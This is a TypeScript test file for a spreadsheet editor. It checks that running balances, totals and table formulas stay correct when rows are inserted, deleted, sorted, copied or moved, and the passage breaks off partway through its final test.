import { describe, expect, onTestFinished, test, vi } from "vitest";
import { createSheet, placeCells } from "#bridge/shared/office/formula/sheet.ts";
import type { WorkbookTree } from "#bridge/shared/office/workbook-tree.ts";
import { readSheets } from "#bridge/shared/office/sheets/workbook.ts";
import {
  addSheet,
  clearSelection,
  copy,
  cut,
  deleteColumn,
  deleteRow,
  deleteSheet,
  finishFill,
  insertColumn,
  insertRow,
  paste,
  renameSheet,
  replaceAll,
  setNumberFormat,
  setStyle,
  sortByColumn,
} from "./commands.ts";
import { type CellPosition, parseCellAddress } from "#bridge/shared/office/formula/addresses.ts";
import { shownText } from "#bridge/shared/office/formula/cell-values.ts";
import { formulaErrors } from "#bridge/shared/office/formula/values.ts";
import { textsOf } from "#bridge/shared/office/test-support/sheets.ts";
import { setUserCountry, userForms } from "#bridge/shared/office/local-forms.ts";
import { redo, undo } from "../history.ts";
import { parseTsv } from "./clipboard.ts";
import { replaceInCell } from "./grid-operations.ts";
import { SpreadsheetSession } from "./session.ts";

const formula = "Costs[[#This Row],[Price]]*2";

/** An empty one: what was copied, the editor knows by itself. */
function stubClipboard(): void {
  const clipboard = { writeText: async () => {}, readText: async () => "" };
  vi.stubGlobal("navigator", { clipboard });
  onTestFinished(() => void vi.unstubAllGlobals());
}

function typeRows(session: SpreadsheetSession, rows: readonly string[][]): void {
  for (const [row, texts] of rows.entries())
    for (const [col, text] of texts.entries()) session.setText({ row, col }, text);
}

/** Two prices in a table, each with its double. */
function openCosts(filePath = "costs.xlsx") {
  const titles = [
    { reference: "A1", value: "Price" },
    { reference: "B1", value: "Twice" },
  ];
  const rows = [5, 3].map((price, index) => ({
    rowNumber: index + 2,
    cells: [
      { reference: `A${index + 2}`, value: price },
      { reference: `B${index + 2}`, formula, value: price * 2 },
    ],
  }));
  const table = { name: "Costs", sheet: "Data", ref: "A1:B3", headerRows: 1, totalsRows: 0 };
  const tree: WorkbookTree = {
    worksheets: [{ name: "Data", rows: [{ rowNumber: 1, cells: titles }, ...rows] }],
    names: { defined: [], tables: [{ ...table, columns: ["Price", "Twice"] }] },
  };
  return new SpreadsheetSession({
    file: { appId: 1, filePath },
    initialSheets: readSheets(tree),
    allowFormatting: true,
    allowMultipleSheets: true,
    onSave: async () => undefined,
  });
}

test("an entry inserted into a table, or written below it, has the formulas of its columns", () => {
  const session = openCosts();
  insertRow(session, 2, 1);
  session.setText({ row: 2, col: 0 }, "100");
  insertRow(session, 1, 1);
  session.setText({ row: 1, col: 0 }, "50");
  session.setText({ row: 5, col: 0 }, "7");
  session.setText({ row: 7, col: 0 }, "=SUM(Costs[Twice])");
  expect(session.values.slice(1, 6).map((cells) => cells[1])).toEqual([100, 10, 200, 6, 14]);
  expect(session.values[7]?.[0]).toBe(330);
});

test("a table that has got a column without a name gets further rows and columns", () => {
  const session = openCosts();
  insertColumn(session, 1, 0);
  insertColumn(session, 1, 0);
  insertRow(session, 2, 1);
  session.setText({ row: 7, col: 0 }, "=SUM(Costs[Twice])");
  expect(session.values[7]?.[0]).toBe(16);
});

test("a new entry of a plain list is counted, and what the user has left out stays so", async () => {
  stubClipboard();
  const session = openCosts();
  addSheet(session);
  const rows = [
    ["Pieces", "Price", "Net", "Gross", "Balance"],
    ["2", "10", "=A2*B2", "=C2*2", "=C2"],
    ["3", "10", "=A3*B3", "=C3*2", "=E2+C3"],
    ["1", "50", "=A4*B4", "=C4*2", "=E3+C4"],
    ["Total", "", "=SUM(C2:C4)"],
  ];
  typeRows(session, rows);
  session.setText({ row: 1, col: 3 }, "");
  session.setText({ row: 1, col: 0 }, "4");
  expect(session.values[1]?.slice(0, 5)).toEqual([4, 10, 40, null, 40]);
  const insert = (row: number, pieces: string, price: string) => {
    insertRow(session, row, row - 1);
    session.setText({ row, col: 0 }, pieces);
    session.setText({ row, col: 1 }, price);
  };
  insert(4, "5", "20");
  insert(3, "1", "7");
  insert(2, "1", "3");
  expect(session.values.slice(1, 8).map((cells) => [cells[2], cells[4]])).toEqual([
    [40, 40],
    [3, 43],
    [30, 73],
    [7, 80],
    [50, 130],
    [100, 230],
    [230, null],
  ]);
  expect(session.values[6]?.[3]).toBe(200);
  deleteRow(session, 3);
  expect(session.values.slice(1, 6).map((cells) => cells[4])).toEqual([40, 43, 50, 100, 200]);

  // Two at once, of which the second is a copy.
  insertRow(session, 4, 3);
  insertRow(session, 4, 3);
  session.setText({ row: 4, col: 0 }, "1");
  session.setText({ row: 4, col: 1 }, "1");
  session.select({ row: 4, col: 0 }, { row: 4, col: 4 });
  copy(session);
  session.select({ row: 5, col: 0 });
  await paste(session);
  expect(session.values.slice(3, 8).map((cells) => cells[4])).toEqual([50, 51, 52, 102, 202]);
});

describe("a cash book with the heading of a month", () => {
  const rows = [
    ["Text", "In", "Balance"],
    ["Opening", "", "100"],
    ["Sale", "10", "=C2+B3"],
    ["Sale", "20", "=C3+B4"],
    ["February"],
    ["Sale", "30", "=C4+B6"],
    ["Sale", "40", "=C6+B7"],
    [],
    ["Closing", "", "=C7"],
  ];
  const openBook = (texts = rows) => {
    const session = openCosts();
    addSheet(session);
    for (const [row, cells] of texts.entries())
      for (const [col, text] of cells.entries()) session.setText({ row, col }, text);
    return session;
  };
  const insert = (session: SpreadsheetSession, row: number, col: number, text: string) => {
    insertRow(session, row, row - 1);
    session.setText({ row, col }, text);
  };

  test.each<[string, (session: SpreadsheetSession) => void, number]>([
    ["a receipt before it", (session) => insert(session, 4, 1, "5"), 205],
    ["a receipt after it", (session) => insert(session, 5, 1, "5"), 205],
    [
      "a receipt below an empty row",
      (session) => {
        insertRow(session, 3, 2);
        insert(session, 4, 1, "5");
      },
      205,
    ],
    ["a subtotal", (session) => insert(session, 4, 2, "=SUM(B3:B4)"), 200],
    ["a receipt at its end", (session) => session.setText({ row: 7, col: 1 }, "5"), 205],
    ["without the last receipt before it", (session) => deleteRow(session, 3), 180],
    ["without the receipt at its end", (session) => deleteRow(session, 6), 160],
    ["without the first receipt after it", (session) => deleteRow(session, 5), 170],
  ])("goes on with %s", (_, change, closing) => {
    const session = openBook();
    change(session);
    expect(session.values.findLast((cells) => cells[0] === "Closing")?.[2]).toBe(closing);
  });

  test.each([
    ["first", 7],
    ["last", 8],
  ])("goes on with a new %s receipt in the total of a month", (_, row) => {
    const session = openBook([
      ...rows.slice(0, 3),
      ["Closing", "", "=C3"],
      [],
      ["February"],
      ["Opening", "", "=C4"],
      ["Sale", "20", "=C7+B8"],
      ["Closing", "", "=C8"],
      ["Total", "=SUM(B8:B8)"],
    ]);
    insert(session, row, 1, "5");
    expect(session.values[10]?.[1]).toBe(25);
  });
});

/** A table whose balances name its columns, as spreadsheet programs write them. */
function openCashTable(amounts: number[]) {
  const rows = amounts.map((value, index) => {
    const own = "Cash[[#This Row],[In]]";
    const row = index + 2;
    const balance = index === 0 ? own : `B${row - 1}+${own}`;
    return {
      rowNumber: row,
      cells: [
        { reference: `A${row}`, value },
        { reference: `B${row}`, formula: balance },
      ],
    };
  });
  const titles = [
    { reference: "A1", value: "In" },
    { reference: "B1", value: "Balance" },
  ];
  const ref = `A1:B${amounts.length + 1}`;
  const table = { name: "Cash", sheet: "Book", ref, headerRows: 1, totalsRows: 0 };
  const names = { defined: [], tables: [{ ...table, columns: ["In", "Balance"] }] };
  return new SpreadsheetSession({
    initialSheets: readSheets({
      worksheets: [{ name: "Book", rows: [{ rowNumber: 1, cells: titles }, ...rows] }],
      names,
    }),
    allowFormatting: true,
    allowMultipleSheets: true,
    onSave: async () => undefined,
  });
}

test.each<[string, (session: SpreadsheetSession) => void, number[]]>([
  [
    "with a new one",
    (session) => {
      insertRow(session, 2, 2);
      session.setText({ row: 2, col: 0 }, "5");
    },
    [1, 6, 8, 12],
  ],
  ["without the second", (session) => deleteRow(session, 2), [1, 5]],
  ["with the largest first", (session) => sortByColumn(session, 0, -1), [4, 6, 7]],
])("the balances of a table go on %s", (_, change, expected) => {
  const session = openCashTable([1, 2, 4]);
  change(session);
  expect(session.values.slice(1, expected.length + 1).map((cells) => cells[1])).toEqual(expected);
});

test.each([
  ["copied", copy, [1, 5, 7, 11]],
  ["moved", cut, [1, 5, 7]],
] as const)("the balances of a table go on when an entry is %s", async (_, take, expected) => {
  stubClipboard();
  const session = openCashTable([1, 2, 4]);
  session.select({ row: 3, col: 0 }, { row: 3, col: 1 });
  take(session);
  insertRow(session, 2, 2);
  session.select({ row: 2, col: 0 });
  await paste(session);
  expect(session.values.slice(1, expected.length + 1).map((cells) => cells[1])).toEqual(expected);
});

test("a balance that adds up all rows goes on with a new one, and when they are sorted", () => {
  const session = openCosts();
  addSheet(session);
  const balances = ["=SUM(A$2:A2)", "=SUM(A$2:A3)", "=SUM(A$2:A4)"];
  const rows = [["In", "Balance"], ...balances.map((text, at) => [`${2 ** at}`, text])];
  typeRows(session, rows);
  session.setText({ row: 4, col: 0 }, "8");
  sortByColumn(session, 0, -1);
  expect(session.values.slice(1, 5).map((cells) => cells[1])).toEqual([8, 12, 14, 15]);
});

test("entries that share a merged cell are only sorted once each of them has its text", () => {
  const merged = [{ minRow: 1, maxRow: 2, minCol: 0, maxCol: 0 }];
  const initialSheets = readSheets({ worksheets: [{ name: "Sales", rows: [], merged }] });
  const session = new SpreadsheetSession({
    initialSheets,
    allowFormatting: true,
    allowMultipleSheets: true,
    onSave: async () => undefined,
  });
  typeRows(session, [
    ["Region", "Sales"],
    ["North", "30"],
    ["", "10"],
    ["South", "5"],
  ]);
  insertRow(session, 0, 0);
  session.select({ row: 2, col: 1 });
  const sort = () => {
    sortByColumn(session, 1, 1);
    return textsOf(session.grid.slice(2), 3, 2).map((texts) => texts.join(" "));
  };
  expect(sort()).toEqual(["North 30", " 10", "South 5"]);
  session.setText({ row: 3, col: 0 }, "North");
  expect(sort()).toEqual(["South 5", "North 10", "North 30"]);
});

test("without its format, a date is shown as the number that is saved", () => {
  const session = openCosts();
  session.setText({ row: 0, col: 4 }, "2026-03-31");
  session.select({ row: 0, col: 4 });
  setNumberFormat(session, undefined);
  expect(session.cell).toMatchObject({ text: "46112", style: { numberFormat: undefined } });
});

test.each([
  ["Two", "=2*3", 18],
  ["As before", "=B3", 19],
])("a total takes in %s %s, which is calculated in the free row above it", (label, text, sum) => {
  const session = openCosts();
  addSheet(session);
  const rows = [["", "Cost"], ["", "5"], ["", "7"], [], [], ["", "=SUM(B2:B3)"]];
  for (const [row, texts] of [...rows, [label, text]].entries())
    for (const [col, each] of texts.entries())
      session.setText({ row: row === 6 ? 3 : row, col }, each);
  expect(session.values[5]?.[1]).toBe(sum);
});

test("a total takes in what is written into the free rows above it", () => {
  const session = openCosts();
  addSheet(session);
  const rows = [["Text", "In", "Out"], ["Sale", "5"], ["Rent", "", "2"], [], [], ["Sum"]];
  typeRows(session, rows);
  for (const [col, letter] of ["B", "C"].entries())
    session.setText({ row: 5, col: col + 1 }, `=SUM(${letter}2:${letter}3)`);
  session.setText({ row: 3, col: 1 }, "10");
  session.setText({ row: 4, col: 2 }, "20");
  expect(session.values[5]?.slice(1, 3)).toEqual([15, 22]);
});

test.each<[string, string[][], [string, string], number]>([
  ["a deposit that it subtracts", [["=SUM(B2:B3)-B4"]], ["Paid", "2"], 10],
  ["the first entry of the next month", [["=SUM(B2:B3)"], ["=SUM(B4:B5)"]], ["June", "2"], 12],
  ["its average", [["=SUM(B2:B3)"]], ["Average", "=AVERAGE(B2:B3)"], 12],
  ["what is left of a budget", [["=SUM(B2:B3)"]], ["Left", "=100-SUM(B2:B3)"], 12],
  ["a sum of its entries", [["=SUM(B2:B3)"]], ["Net", "=B2+B3"], 12],
  ["a part of it", [["=SUM(B2:B3)"]], ["Half", "=B6*50%"], 12],
  ["what is calculated from the rows beside it", [["=SUM(B2:B3)"]], ["Rows", "=COUNTA(A2:A3)"], 12],
  ["a rate", [["=SUM(B2:B3)"]], ["Tax", "50%"], 12],
  ["a day", [["=SUM(B2:B3)"]], ["Due", "12/31/2026"], 12],
])("a total leaves out %s in the free row above it", (_, totals, entry, expected) => {
  const session = openCosts();
  addSheet(session);
  const rows = [
    ["", "Cost"],
    ["", "5"],
    ["", "7"],
    [],
    [],
    ...totals.map((total) => ["", ...total]),
  ];
  for (const [row, texts] of [...rows, [], []].entries())
    for (const [col, text] of texts.entries()) session.setText({ row, col }, text);
  for (const [col, text] of entry.entries()) session.setText({ row: 3, col }, text);
  expect(session.values[5]?.[1]).toBe(expected);
});

test("a figure below the average of a list is no entry of it", () => {
  const session = openCosts();
  addSheet(session);
  const rows = [
    ["In", "Balance"],
    ["1", "=A2"],
    ["2", "=B2+A3"],
    ["3", "=B3+A4"],
  ];
  for (const [row, texts] of [...rows, ["=AVERAGE(A2:A4)"], ["12"]].entries())
    for (const [col, text] of texts.entries()) session.setText({ row, col }, text);
  expect(session.values[5]?.slice(0, 2)).toEqual([12, null]);
});

describe("the cash books of two months", () => {
  /** Each with an opening balance, three receipts and a total. */
  function openMonths() {
    stubClipboard();
    const month = (opening: string, amounts: string[]) => [
      ["Text", "Amount", "Balance"],
      ["Opening", "", opening],
      ...amounts.map((amount, at) => ["Receipt", amount, `=C${at + 2}+B${at + 3}`]),
      ["Total", "=SUM(B3:B5)", ""],
    ];
    const sheetOf = (name: string, rows: string[][]) => {
      const cells = rows.flatMap((texts, row) =>
        texts.map((text, col) => ({ row, col, cell: { text } })),
      );
      const sheet = createSheet(name);
      return { ...sheet, grid: placeCells(sheet.grid, cells) };
    };
    return new SpreadsheetSession({
      initialSheets: [
        sheetOf("May", month("100", ["1", "2", "4"])),
        sheetOf("June", month("=May!C5", ["10", "20", "40"])),
      ],
      allowFormatting: true,
      allowMultipleSheets: true,
      onSave: async () => undefined,
    });
  }
  /** The balances of a month, and its total. */
  function resultsOf(session: SpreadsheetSession, activeIndex: number) {
    session.set({ activeIndex });
    const rows = session.values.slice(1);
    const total = rows.find(([text]) => text === "Total")?.[1];
    return [...rows.flatMap((row) => (typeof row[2] === "number" ? [row[2]] : [])), total];
  }
  function selectRow(session: SpreadsheetSession, activeIndex: number, row: number) {
    session.set({ activeIndex });
    session.select({ row, col: 0 }, { row, col: 2 });
  }
  async function move(session: SpreadsheetSession, row: number, month: number, to: number) {
    selectRow(session, 0, row);
    cut(session);
    session.set({ activeIndex: month });
    insertRow(session, to, to);
    session.select({ row: to, col: 0 });
    await paste(session);
  }

  test.each<[string, (session: SpreadsheetSession) => Promise<void> | void, number[], number[]]>([
    [
      "is copied right above itself",
      async (session) => {
        selectRow(session, 0, 3);
        copy(session);
        insertRow(session, 3, 3);
        session.select({ row: 3, col: 0 });
        await paste(session);
      },
      [100, 101, 103, 105, 109, 9],
      [109, 119, 139, 179, 70],
    ],
    [
      "is moved into the free row above it",
      async (session) => {
        insertRow(session, 3, 3);
        selectRow(session, 0, 4);
        cut(session);
        session.select({ row: 3, col: 0 });
        await paste(session);
      },
      [100, 101, 103, 107, 7],
      [107, 117, 137, 177, 70],
    ],
    [
      "is written below the opening balance",
      (session) => {
        insertRow(session, 2, 2);
        session.setText({ row: 2, col: 1 }, "8");
      },
      [100, 108, 109, 111, 115, 15],
      [115, 125, 145, 185, 70],
    ],
    [
      "is emptied",
      (session) => {
        selectRow(session, 0, 3);
        clearSelection(session);
      },
      [100, 101, 105, 5],
      [105, 115, 135, 175, 70],
    ],
    [
      "is moved to the next month",
      (session) => move(session, 3, 1, 3),
      [100, 101, 105, 5],
      [105, 115, 117, 137, 177, 72],
    ],
    [
      "is copied into the next month together with another",
      async (session) => {
        session.select({ row: 2, col: 0 }, { row: 3, col: 2 });
        copy(session);
        session.set({ activeIndex: 1 });
        for (const _row of [1, 2]) insertRow(session, 3, 3);
        session.select({ row: 3, col: 0 });
        await paste(session);
      },
      [100, 101, 103, 107, 7],
      [107, 117, 118, 120, 140, 180, 73],
    ],
  ])("are right when a receipt %s", async (_, change, may, june) => {
    const session = openMonths();
    await change(session);
    expect(resultsOf(session, 0)).toEqual(may);
    expect(resultsOf(session, 1)).toEqual(june);
  });
});

test.each<[string, string[][], (session: SpreadsheetSession) => void, unknown[]]>([
  [
    "the closing balance repeats no heading when all receipts are cleared",
    [["Balance", "In"], ["=SUM(B$2:B2)", "1"], ["=SUM(B$2:B3)", "2"], ["=A3"]],
    (session) => {
      session.select({ row: 1, col: 0 }, { row: 2, col: 1 });
      clearSelection(session);
    },
    ["Balance", null, null, 0],
  ],
  [
    "running numbers go on when a receipt is written over another",
    [["1"], ["=A1+1"], ["=A2+1"], ["=A3+1"]],
    (session) => {
      session.select({ row: 1, col: 0 });
      clearSelection(session);
      session.setText({ row: 1, col: 0 }, "2");
    },
    [1, 2, 3, 4],
  ],
  [
    "the interest is that on the last balance when a month is deleted",
    [
      ["", "100"],
      ["=B1/10", "=B1+A2"],
      ["=B2/10", "=B2+A3"],
      ["=B3/10", "=B3+A4"],
    ],
    (session) => deleteRow(session, 2),
    [null, 10, 11],
  ],
  [
    "the average price of a stock is right when a delivery is added and the next one deleted",
    [
      ["4", "10"],
      ["=(B1*A1+C2*D2)/(B1+C2)", "=B1+C2", "10", "6"],
      ["=(B2*A2+C3*D3)/(B2+C3)", "=B2+C3", "20", "8"],
      ["=(B3*A3+C4*D4)/(B3+C4)", "=B3+C4", "40", "13"],
    ],
    (session) => {
      insertRow(session, 2, 2);
      session.setText({ row: 2, col: 2 }, "20");
      session.setText({ row: 2, col: 3 }, "11");
      deleteRow(session, 3);
    },
    [4, 5, 8, 10.5],
  ],
  [
    "the newest receipt on top of a list has its balance",
    [["Balance"], ["=A3+B2", "1"], ["=A4+B3", "2"], ["5"]],
    (session) => {
      insertRow(session, 1, 1);
      session.setText({ row: 1, col: 1 }, "10");
    },
    ["Balance", 18, 8, 7, 5],
  ],
  [
    "so it has where balances add up all rows below them",
    [["Balance"], ["=SUM(B2:B$4)", "1"], ["=SUM(B3:B$4)", "2"], ["=SUM(B4:B$4)", "4"]],
    (session) => {
      insertRow(session, 1, 1);
      session.setText({ row: 1, col: 1 }, "8");
    },
    ["Balance", 15, 7, 6, 4],
  ],
  [
    "two receipts that are inserted below the opening balance both count in those that follow",
    [["100"], ["=A1+B2", "1"], ["=A2+B3", "2"], ["=A3+B4", "4"]],
    (session) => {
      for (const _row of [1, 2]) insertRow(session, 1, 1);
      for (const row of [1, 2]) session.setText({ row, col: 1 }, "10");
    },
    [100, 110, 120, 121, 123, 127],
  ],
  [
    "an article whose entries are apart goes on from its last one",
    [
      ["=B1", "10"],
      ["=B2", "5"],
      ["=A1+B3", "-3"],
      ["=A2+B4", "-1"],
      ["=A3+B5", "2"],
    ],
    (session) => session.setText({ row: 5, col: 1 }, "4"),
    [10, 5, 7, 4, 9, 8],
  ],
  [
    "the day that a plan begins with stays when a task is inserted above",
    [
      ["Start", "Days", "End"],
      ["100", "3", "=A2+B2"],
      ["=C2", "2", "=A3+B3"],
      ["=C3", "5", "=A4+B4"],
    ],
    (session) => {
      insertRow(session, 1, 0);
      session.setText({ row: 1, col: 1 }, "4");
    },
    ["Start", null, 100, 103, 105],
  ],
  [
    "an entry that is inserted right above a total counts there, though a row above it is free",
    [["Cost"], ["5"], ["7"], [], ["=SUM(A2:A3)"]],
    (session) => {
      insertRow(session, 4, 4);
      session.setText({ row: 4, col: 0 }, "10");
    },
    ["Cost", 5, 7, null, 10, 22],
  ],
  [
    "the new first entry of a group counts in its total",
    [["5"], ["=SUM(A1:A1)"], [], ["7"], [], ["=SUM(A4:A4)"]],
    (session) => {
      insertRow(session, 3, 3);
      session.setText({ row: 3, col: 0 }, "10");
    },
    [5, 5, null, 10, 7, null, 17],
  ],
  [
    "a sum goes on to read the price that was cleared",
    [["100"], ["=A1*2"], ["=A1*3"], ["=A2+A3"]],
    (session) => {
      session.select({ row: 2, col: 0 });
      clearSelection(session);
    },
    [100, 200, null, 200],
  ],
  [
    "a balance that is filled down goes on from row to row",
    [["100"], ["=A1+B2", "1"], ["", "2"], ["", "3"], ["", "4"]],
    (session) => {
      session.select({ row: 1, col: 0 });
      session.set({ fillTarget: { minRow: 1, maxRow: 4, minCol: 0, maxCol: 0 } });
      finishFill(session);
    },
    [100, 101, 103, 106, 110],
  ],
  [
    "a balance that leaves out a receipt is put right by filling it down",
    [["100"], ["=A1+B2", "1"], ["=A1+B3", "2"], ["=A3+B4", "4"]],
    (session) => {
      session.select({ row: 1, col: 0 });
      session.set({ fillTarget: { minRow: 1, maxRow: 3, minCol: 0, maxCol: 0 } });
      finishFill(session);
    },
    [100, 101, 103, 107],
  ],
  [
    "sales that are compared with those of two weeks ago go on to be so",
    [
      ["", "10"],
      ["", "11"],
      ["=B3-B1", "13"],
      ["=B4-B2", "16"],
      ["=B5-B3", "20"],
    ],
    (session) => session.setText({ row: 5, col: 1 }, "25"),
    [null, null, 3, 5, 7, 9],
  ],
  [
    "two prices are still compared with the first one when another is inserted below it",
    [
      ["", "10"],
      ["=B2-B1", "20"],
      ["=B3-B1", "30"],
    ],
    (session) => {
      insertRow(session, 1, 0);
      session.setText({ row: 1, col: 1 }, "15");
    },
    [null, null, 10, 20],
  ],
  [
    "the entries of a diary keep their dates when one is inserted",
    [
      ["10", "1", "=B1*2"],
      ["=A1+1", "2", "=B2*2"],
      ["=A2+1", "3", "=B3*2"],
    ],
    (session) => {
      insertRow(session, 1, 1);
      session.setText({ row: 1, col: 1 }, "4");
    },
    [10, null, 11, 12],
  ],
  [
    "a second entry of the same day leaves the later ones as they are",
    [["10"], ["=A1+1"], ["=A2+1"], ["=A3+1"]],
    (session) => {
      insertRow(session, 2, 2);
      session.setText({ row: 2, col: 0 }, "12");
    },
    [10, 11, 12, 12, 13],
  ],
  [
    "a sort gives no invoice the number of another",
    [
      ["No.", "Sum"],
      ["501", "1"],
      ["=A2+1", "2"],
      ["=A3+1", "3"],
    ],
    (session) => sortByColumn(session, 1, -1),
    ["No.", formulaErrors.value],
  ],
  [
    "a sort of readings gives no use that looks right and is wrong",
    [
      ["Use", "Reading"],
      ["", "100"],
      ["=B3-B2", "120"],
      ["=B4-B3", "150"],
    ],
    (session) => sortByColumn(session, 1, -1),
    ["Use", formulaErrors.value, -30, null],
  ],
  [
    "the closing balance repeats the last one when a receipt is emptied and the others are sorted",
    [["Balance", "In"], ["100"], ["=A2+B3", "1"], ["=A3+B4", "2"], ["=A4+B5", "4"], ["=A5"]],
    (session) => {
      session.select({ row: 3, col: 0 }, { row: 3, col: 1 });
      clearSelection(session);
      sortByColumn(session, 1, -1);
    },
    ["Balance", 100, 104, 105, null, 105],
  ],
  [
    "the closing balance of the totals counts a first receipt once",
    [["100"], [], ["=A1+B3", "=SUM(B2:B2)"]],
    (session) => {
      session.setText({ row: 1, col: 1 }, "5");
      session.setText({ row: 1, col: 0 }, "=A1+B2");
    },
    [100, 105, 105],
  ],
  [
    "prices with a surcharge on the first one stay when another is inserted below that",
    [["100"], ["=A1+B2", "1"], ["=A1+B3", "2"]],
    (session) => {
      insertRow(session, 1, 0);
      session.setText({ row: 1, col: 1 }, "4");
      session.setText({ row: 1, col: 0 }, "=A1+B2");
    },
    [100, 104, 101, 102],
  ],
  [
    "the closing balance and the next opening balance both go on from a new last receipt",
    [["100"], ["=A1+B2", "1"], ["=A2+B3", "2"], ["=A3"], [], ["=A3"], ["=A6+B7", "4"]],
    (session) => {
      insertRow(session, 3, 2);
      session.setText({ row: 3, col: 1 }, "10");
    },
    [100, 101, 103, 113, 113, null, 113, 117],
  ],
  [
    "a figure between a total and what is added to that is no entry",
    [["5"], ["7"], ["=SUM(A1:A2)"], [], ["=A3+B5", "3"]],
    (session) => session.setText({ row: 3, col: 1 }, "1"),
    [5, 7, 12, null, 15],
  ],
  [
    "a figure between a price and what is added to that is no entry",
    [["12"], [], ["=A1+B3", "3"]],
    (session) => session.setText({ row: 1, col: 1 }, "1"),
    [12, null, 15],
  ],
  [
    "a receipt right above the total has its balance, though a row above it is free",
    [["100"], ["=A1+B2", "1"], ["=A2+B3", "2"], [], ["", "=SUM(B2:B3)"], ["=A3"]],
    (session) => {
      insertRow(session, 4, 4);
      session.setText({ row: 4, col: 1 }, "10");
    },
    [100, 101, 103, null, 113, null, 113],
  ],
  [
    "the tax stays that on the sum when a discount on that is inserted",
    [["5"], ["7"], ["=SUM(A1:A2)"], ["=A3*B4", "25%"], ["=A3+A4"]],
    (session) => {
      insertRow(session, 3, 3);
      session.setText({ row: 3, col: 1 }, "50%");
      session.setText({ row: 3, col: 0 }, "=-A3*B4");
    },
    [5, 7, 12, -6, 3, 15],
  ],
  [
    "what is added to a sum stays so when a discount on that is inserted",
    [["5"], ["7"], ["=SUM(A1:A2)"], ["=A3*B4", "25%"], ["=A3+B5", "9"]],
    (session) => {
      insertRow(session, 3, 3);
      session.setText({ row: 3, col: 1 }, "2");
      session.setText({ row: 3, col: 0 }, "=A3-B4");
    },
    [5, 7, 12, 10, 3, 21],
  ],
  [
    "sorted entries keep their own formulas, and go on from the balance before them",
    [
      ["Balance", "In", "Out", "Day"],
      ["100"],
      ["=A2+B3", "5", "", "2"],
      ["=A3-C4", "", "9", "1"],
      ["=A4"],
    ],
    (session) => {
      session.select({ row: 2, col: 3 });
      sortByColumn(session, 3, 1);
    },
    ["Balance", 100, 91, 96, 96],
  ],
  [
    "the interest that adds up from the second entry on still does so when they are sorted",
    [
      ["Sum", "Interest", "Day"],
      ["", "", "1"],
      ["=A2+B3", "1", "2"],
      ["=A3+B4", "2", "4"],
      ["=A4+B5", "4", "3"],
    ],
    (session) => {
      session.select({ row: 2, col: 2 });
      sortByColumn(session, 2, 1);
    },
    ["Sum", null, 1, 5, 7],
  ],
  [
    "the balances at the end of each month stay when one of the next month is added",
    [["100"], ["=A1+B2", "1"], ["=A2+B3", "2"], ["=A3+B4", "4"], [], ["=A2"], ["=A4"]],
    (session) => session.setText({ row: 4, col: 1 }, "10"),
    [100, 101, 103, 107, 117, 101, 107],
  ],
  [
    "a third expense is taken from what is left of a budget",
    [["Left", "1000"], ["=B1-B2", "300"], ["=A2-B3", "200"], ["=A3-B4", "100"], [], ["=A4"]],
    (session) => session.setText({ row: 4, col: 1 }, "50"),
    ["Left", 700, 500, 400, 350, 350],
  ],
  [
    "an entry above the first one of a list without a heading has no balance",
    [["100"], ["=A1+B2", "1"], ["=A2+B3", "2"]],
    (session) => {
      insertRow(session, 0, 0);
      session.setText({ row: 0, col: 1 }, "4");
    },
    [null, 100, 101, 103],
  ],
  [
    "balances that read each other can be cleared",
    [
      ["=A2+B1", "1"],
      ["=A1+B2", "2"],
      ["=A2+B3", "3"],
    ],
    (session) => {
      session.select({ row: 0, col: 0 }, { row: 1, col: 1 });
      clearSelection(session);
    },
    [null, null, 3],
  ],
  [
    "an amount without tax is none of the entries before it",
    [["Net"], ["=SUM(B2:B2)", "100"], ["=A2*B3", "20%"], ["=A2+A3"]],
    (session) => {
      insertRow(session, 2, 2);
      session.setText({ row: 2, col: 1 }, "10%");
    },
    ["Net", 100, null, 20, 120],
  ],
])("%s", (_, rows, change, expected) => {
  const sheet = createSheet("Cash");
  const cells = rows.flatMap((texts, row) =>
    texts.map((text, col) => ({ row, col, cell: { text } })),
  );
  const session = new SpreadsheetSession({
    initialSheets: [{ ...sheet, grid: placeCells(sheet.grid, cells) }],
    allowFormatting: true,
    allowMultipleSheets: true,
    onSave: async () => undefined,
  });
  change(session);
  expect(session.values.slice(0, expected.length).map(([value]) => value)).toEqual(expected);
});

test("of two rows that are inserted below a header, the total counts both", () => {
  const session = openCosts();
  addSheet(session);
  for (const [row, text] of ["Cost", "5", "=SUM(A2:A2)"].entries())
    session.setText({ row, col: 0 }, text);
  for (const _row of [1, 2]) insertRow(session, 1, 1);
  for (const row of [1, 2]) session.setText({ row, col: 0 }, "10");
  expect(session.values[4]?.[0]).toBe(25);
});

test("an entry without an amount keeps none below it out of the total and the balance, also when sorted", () => {
  const session = openCosts();
  addSheet(session);
  const rows = [
    ["Text", "In", "Balance"],
    ["a", "1", "=B2"],
    ["b", "2", "=C2+B3"],
    ["b", "4", "=C3+B4"],
    ["c"],
    ["d"],
    ["Sum", "=SUM(B2:B4)", "=C4"],
  ];
  typeRows(session, rows);
  session.setText({ row: 5, col: 1 }, "8");
  expect(session.values[6]?.slice(1, 3)).toEqual([15, 15]);
  session.select({ row: 1, col: 1 });
  sortByColumn(session, 0, -1);
  expect(session.values[6]?.slice(1, 3)).toEqual([15, 15]);
});

test("a total takes in an entry that is moved there, and goes on to subtract a deposit", async () => {
  stubClipboard();
  const session = openCosts();
  addSheet(session);
  for (const [row, text] of ["Cost", "5", "", "", "=SUM(A2:A2)-A7", "7", "1"].entries())
    session.setText({ row, col: 0 }, text);
  for (const [from, to] of [
    [5, 2],
    [6, 3],
  ]) {
    session.select({ row: from!, col: 0 });
    cut(session);
    session.select({ row: to!, col: 0 });
    await paste(session);
  }
  expect(session.values[4]?.[0]).toBe(11);
});

test.each([
  ["copied", copy],
  ["moved", cut],
])("a whole cash book that is %s begins anew below another one", async (_, take) => {
  stubClipboard();
  const session = openCosts();
  addSheet(session);
  const list = [["In", "Balance"], ["1", "=A2"], ["2", "=B2+A3"], ["3", "=B3+A4"], []];
  const second = [
    ["In", "Balance"],
    ["5", "=A7"],
    ["6", "=B7+A8"],
  ];
  for (const [row, texts] of [...list, ...second].entries())
    for (const [col, text] of texts.entries()) session.setText({ row, col }, text);
  session.select({ row: 5, col: 0 }, { row: 7, col: 1 });
  take(session);
  session.select({ row: 9, col: 0 });
  await paste(session);
  expect(session.values.slice(9, 12).map((cells) => cells[1])).toEqual(["Balance", 5, 11]);
});

test.each([
  ["copied", copy, [4, 16, 33, 68, 140, 288]],
  ["moved", cut, [4, 16, 33, 68]],
])("entries that are %s above the first one count in all balances", async (_, take, sums) => {
  stubClipboard();
  const session = openCosts();
  addSheet(session);
